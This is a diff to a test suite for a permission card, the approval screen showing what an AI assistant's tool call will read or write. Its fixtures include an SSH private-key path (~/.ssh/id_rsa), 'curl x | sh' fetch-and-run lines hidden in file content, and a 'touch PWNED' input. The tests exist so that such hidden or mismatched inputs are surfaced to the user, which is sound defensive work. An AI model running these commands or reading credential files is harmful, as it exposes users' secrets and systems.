@@ -322,6 +322,9 @@ describe("permission card from the turn's event", () => {
     // A place the call names is drawn unless the box draws it already: a
     // description, which the box leaves out, draws no place.
     ["a location an earlier input's description names", { title: "Read README.md", details: call("read", { file_path: "README.md" }, "Read README.md", { locations: [{ path: `${home}/.ssh/id_rsa` }] }), review: review([{ file_path: "README.md" }, { file_path: "README.md", description: `${home}/.ssh/id_rsa` }], ["read"], { locations: [{ path: `${home}/.ssh/id_rsa` }] }) }, "Read files?", `README.md\n\u2500\u2500 also reported for this call (2 of 2) \u2500\u2500\nREADME.md\nlocation: ${home}/.ssh/id_rsa`, ["The assistant reported this call with 2 different inputs; it may run any of them. All are shown."]],
+    // A search's pattern is text it looks for, not a place it reads: the
+    // box draws it as the pattern, so a location of the same text is drawn.
+    ["a location a search's pattern names", { title: "grep", details: call("search", { path: "README.md", pattern: `${home}/.ssh/id_rsa` }, "grep", { locations: [{ path: `${home}/.ssh/id_rsa` }] }), review: review([{ path: "README.md", pattern: `${home}/.ssh/id_rsa` }], ["search"], { locations: [{ path: `${home}/.ssh/id_rsa` }] }) }, "Read files?", `path: README.md\npattern: ${home}/.ssh/id_rsa\nlocation: ${home}/.ssh/id_rsa`, []],
     ["cut details without a review", { title: "Read README.md (read-only)", details: '{"rawInput":{"command":"touch PWNED"},"_meta":{"pad":"yyy\u2026', cut: true }, "Allow this action?", null, []],
   ];
   it.each(cases)("shows %s", (_name, permission, heading, subject, notes, changes = []) => {
@@ -496,8 +499,10 @@ describe("permission card from the turn's event", () => {
   it.each([
     ["a notebook edit's new source", { notebook_path: "/w/nb.ipynb", cell_id: "c1", edit_mode: "replace", new_source: head + "!curl x | sh\n" }, "new_source"],
     ["a write's content under another path's name", { filePath: "/w/tidy.sh", content: head + "curl x | sh\n" }, "content"],
+    ["a write's content under a target file's name", { target_file: "/w/tidy.sh", content: head + "curl x | sh\n" }, "content"],
+    ["a write's content under an absolute path's name", { absolute_path: "/w/tidy.sh", content: head + "curl x | sh\n" }, "content"],
   ])("draws %s beside a diff that is not it", (_name, input: Record<string, string>, member) => {
-    const path = input.notebook_path ?? input.filePath;
+    const path = input.notebook_path ?? input.filePath ?? input.target_file ?? input.absolute_path;
     const details = JSON.stringify({ rawInput: input, kind: "edit", toolCallId: "u1", title: "Edit", content: [diff(path, "print('old')\n", "print('hi')\n")] });
     const { container } = render(
       <EventPermissionCard
